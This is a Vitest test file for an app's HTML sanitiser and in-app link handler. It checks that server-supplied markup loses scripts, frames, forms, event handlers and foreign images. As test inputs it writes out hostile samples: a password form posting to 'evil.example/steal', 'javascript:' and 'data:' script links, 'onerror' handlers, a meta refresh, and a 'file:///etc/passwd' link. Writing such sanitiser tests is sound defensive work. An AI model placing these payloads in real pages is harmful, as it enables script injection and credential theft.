// @vitest-environment jsdom
import { describe, expect, it, vi } from 'vitest';
import { usePlatform } from '../platform';
import { settings } from '../platform/settings';
import { MemoryTelephone } from '../platform/telephone/memory';
import { MemoryUrlLauncher } from '../platform/urlLauncher/memory';
import { openServerLink, sanitizeServerHtml } from './serverHtml';

/** The API's own origin: the one place server pages may take images from. */
const OWN = new URL(settings.apiBaseUrl).origin;

/**
 * The markup goes through the sanitiser and is then parsed into a detached div, so the tests ask
 * what elements and attributes are left instead of comparing strings. The instance behind it is
 * built on the first call and reused, while the image origin is set anew for each call.
 */
function parsed(html: string): HTMLElement {
  const box = document.createElement('div');
  box.innerHTML = sanitizeServerHtml(html);
  return box;
}

describe('server page profile', () => {
  it.each([
    [
      'a form with a password field',
      '<form action="https://evil.example/steal"><input type="password" name="p"><button>Entrar</button></form>',
      'form, input, button',
    ],
    [
      'a text area and a select',
      '<textarea>x</textarea><select><option>a</option></select>',
      'textarea, select, option',
    ],
    ['a style sheet', '<style>body{display:none}</style><p>Texto</p>', 'style'],
    [
      'a frame, an object and an embed',
      '<iframe src="https://evil.example"></iframe><object data="x"></object><embed src="x">',
      'iframe, object, embed',
    ],
    ['a script', '<script>steal()</script><p>Texto</p>', 'script'],
    ['an SVG with a script', '<svg><script>steal()</script></svg>', 'svg, script'],
    [
      'a base and a meta refresh',
      '<base href="https://evil.example/"><meta http-equiv="refresh" content="0;url=https://evil.example">',
      'base, meta',
    ],
  ])('drops %s', (_, html, selector) => {
    // A comma list matches if one of its parts does, so a null result proves that none of the
    // listed tags is left, as with the form, its input and its button. Text that stood inside them
    // is not checked here.
    expect(parsed(html).querySelector(selector)).toBeNull();
  });

  it.each([
    ['a style overlay', '<div style="position:fixed;inset:0;background:#fff">Gana</div>', 'style'],
    ['an event handler', '<p onclick="steal()" onmouseover="steal()">Texto</p>', 'onclick'],
    ['an image error handler', `<img src="${OWN}/a.png" onerror="steal()">`, 'onerror'],
    ["a class that borrows the app's own styles", '<p class="app-modal-overlay">Texto</p>', 'class'],
  ])('removes %s', (_, html, attribute) => {
    // The image row takes its address from OWN on purpose: from another origin the hook would
    // remove the whole image, and the check that the element stays would fail.
    const box = parsed(html);
    expect(box.querySelector(`[${attribute}]`)).toBeNull();
    // The element itself stays.
    expect(box.firstElementChild).not.toBeNull();
  });

  // The second column is the href expected afterwards, with null for a link that loses it. The
  // address pattern wants http:, https:, mailto: or tel: at the very start, so the relative path
  // falls out as well, having no scheme.
  it.each([
    ['https://movena.mx/terminos', 'https://movena.mx/terminos'],
    ['http://movena.mx/a', 'http://movena.mx/a'],
    ['mailto:soporte@movena.mx', 'mailto:soporte@movena.mx'],
    ['tel:+525512345678', 'tel:+525512345678'],
    ['javascript:steal()', null],
    ['data:text/html,<script>steal()</script>', null],
    ['intent://scan#Intent;end', null],
    ['file:///etc/passwd', null],
    ['/relative/page', null],
  ])('a link to %s keeps the address %j', (href, kept) => {
    const link = parsed(`<a href="${href}">Enlace</a>`).querySelector('a');
    // The text check comes first for a reason: a missing link would also give null below, so only
    // this line proves that a refused address costs the link its href and not its words.
    expect(link?.textContent).toBe('Enlace');
    expect(link?.getAttribute('href') ?? null).toBe(kept);
    if (kept) {
      // Neither target nor rel is in ALLOWED_ATTR, so neither can come from the server's markup.
      // The hook sets them after the attributes have been filtered, and only on links that still
      // have an address.
      expect(link?.getAttribute('target')).toBe('_blank');
      expect(link?.getAttribute('rel')).toBe('noopener noreferrer');
    }
  });

  it('keeps the page itself: headings, lists, tables, emphasis, line breaks, links and its own images', () => {
    const box = parsed(
      `<h2>Uso</h2><ul><li><strong>Uno</strong><br><em>dos</em></li></ul><ol><li>Tres</li></ol>` +
        `<table><thead><tr><th colspan="2">Tarifa</th></tr></thead><tbody><tr><td>Base</td></tr></tbody></table>` +
        `<p>Ver <a href="https://movena.mx/ayuda">ayuda</a></p><img src="${OWN}/media/content/mapa.png" alt="Mapa">`,
    );
    expect(box.querySelector('h2')?.textContent).toBe('Uso');
    expect(box.querySelector('li strong')?.textContent).toBe('Uno');
    expect(box.querySelector('li br')).not.toBeNull();
    expect(box.querySelector('li em')?.textContent).toBe('dos');
    expect(box.querySelector('ol li')?.textContent).toBe('Tres');
    // The value 2 does not match the address pattern. It survives because colspan is listed in
    // ADD_URI_SAFE_ATTR; without that entry the heading cell would lose its span.
    expect(box.querySelector('th')?.getAttribute('colspan')).toBe('2');
    expect(box.querySelector('td')?.textContent).toBe('Base');
    expect(box.querySelector('a')?.getAttribute('href')).toBe('https://movena.mx/ayuda');
    expect(box.querySelector('img')?.getAttribute('src')).toBe(`${OWN}/media/content/mapa.png`);
    expect(box.querySelector('img')?.getAttribute('alt')).toBe('Mapa');
  });

  // Where the tag is allowed and only the attribute is not, the element stays: the hidden
  // paragraph loses its hidden attribute, so its text becomes visible to the rider. Tags such as
  // marquee, audio and details go themselves.
  it.each([
    ['a dialog role', '<div role="dialog" aria-modal="true">Gana un premio</div>', '[role], [aria-modal]'],
    ['a hidden block', '<p hidden>Cláusula oculta</p><p>Visible</p>', '[hidden]'],
    ['a marquee', '<marquee>Oferta</marquee>', 'marquee'],
    [
      'an autoplaying sound',
      '<audio autoplay src="https://evil.example/a.mp3"><source src="x.mp3"></audio>',
      'audio, source, [autoplay]',
    ],
    ['a video', '<video autoplay src="https://evil.example/v.mp4"></video>', 'video'],
    ['a download link', '<a href="https://movena.mx/t.pdf" download="terminos.exe">PDF</a>', '[download]'],
    ['a details box', '<details open><summary>Más</summary>Texto</details>', 'details, summary'],
    ['an ARIA label that hides the text', '<p aria-hidden="true">Texto</p>', '[aria-hidden]'],
    ['a tabindex and a title', '<p tabindex="0" title="x">Texto</p>', '[tabindex], [title]'],
  ])('drops %s', (_, html, selector) => {
    const box = parsed(html);
    expect(box.querySelector(selector)).toBeNull();
  });

  // An origin is scheme, host and port together, so the right host under port 9999 still differs
  // from OWN; the replace first strips a port that OWN may already carry. A relative address
  // cannot be parsed without a base and yields no origin, and a data: address has the origin text
  // "null", which equals no real one.
  it.each([
    ['a tracker pixel on another https host', 'https://tracker.example/pixel.gif?u=7'],
    ['an image on the API host under another port', `${OWN.replace(/:\d+$/, '')}:9999/x.png`],
    ['an image over plain http elsewhere', 'http://cdn.example/a.png'],
    ['a relative image', '/media/content/a.png'],
    ['an inline image', 'data:image/png;base64,iVBORw0KGgo='],
    ['an image without an address', ''],
  ])('removes %s, so nothing is fetched', (_, src) => {
    const box = parsed(`<p>Antes</p><img src="${src}" alt="x"><p>Después</p>`);
    expect(box.querySelector('img')).toBeNull();
    // The two paragraph texts now meet directly, which shows that only the image went and its
    // neighbours were kept.
    expect(box.textContent).toBe('AntesDespués');
  });

  it('keeps no image at all when told images come from nowhere', () => {
    const box = document.createElement('div');
    // A parameter default replaces undefined but not null, so null reaches the hook as given and
    // even an image from the API's own origin is removed.
    box.innerHTML = sanitizeServerHtml(`<img src="${OWN}/a.png">`, { imagesFrom: null });
    expect(box.querySelector('img')).toBeNull();
  });
});

describe('openServerLink', () => {
  // The middle column chooses which fake is inspected, the launcher or the telephone; the last one
  // is the single entry it must hold.
  it.each([
    ['https://movena.mx/ayuda', 'opened', 'https://movena.mx/ayuda'],
    ['mailto:soporte@movena.mx', 'opened', 'mailto:soporte@movena.mx'],
    ['tel:+525512345678', 'called', 'tel:+525512345678'],
  ])('a link to %s is handed outside the app', (href, how, target) => {
    const urlLauncher = new MemoryUrlLauncher();
    const telephone = new MemoryTelephone();
    usePlatform({ urlLauncher, telephone });
    const box = parsed(`<p><a href="${href}"><b>Ayuda</b></a> y texto</p>`);
    // The tap lands on the bold text inside the link, so the handler has to climb to the
    // surrounding anchor with closest. A plain object will do as the event because the handler
    // uses just these two members.
    const event = { target: box.querySelector('b'), preventDefault: vi.fn() };
    openServerLink(event);
    expect(event.preventDefault).toHaveBeenCalled();
    // The handler cuts "tel:" off before it calls the telephone, yet the expected entry has it, so
    // the fake's record must include the scheme. Nothing is awaited here, so both fakes have to
    // record during the call itself.
    expect(how === 'opened' ? urlLauncher.opened : telephone.calls).toEqual([target]);
  });

  it('a tap beside the links opens nothing', () => {
    const urlLauncher = new MemoryUrlLauncher();
    usePlatform({ urlLauncher });
    const box = parsed('<p><a href="https://movena.mx">Ayuda</a> y texto</p>');
    // The target is the paragraph around the link. The search for an anchor goes upwards only, so
    // the link inside it is not found and the handler returns early.
    openServerLink({ target: box.querySelector('p'), preventDefault: vi.fn() });
    expect(urlLauncher.opened).toEqual([]);
  });
});
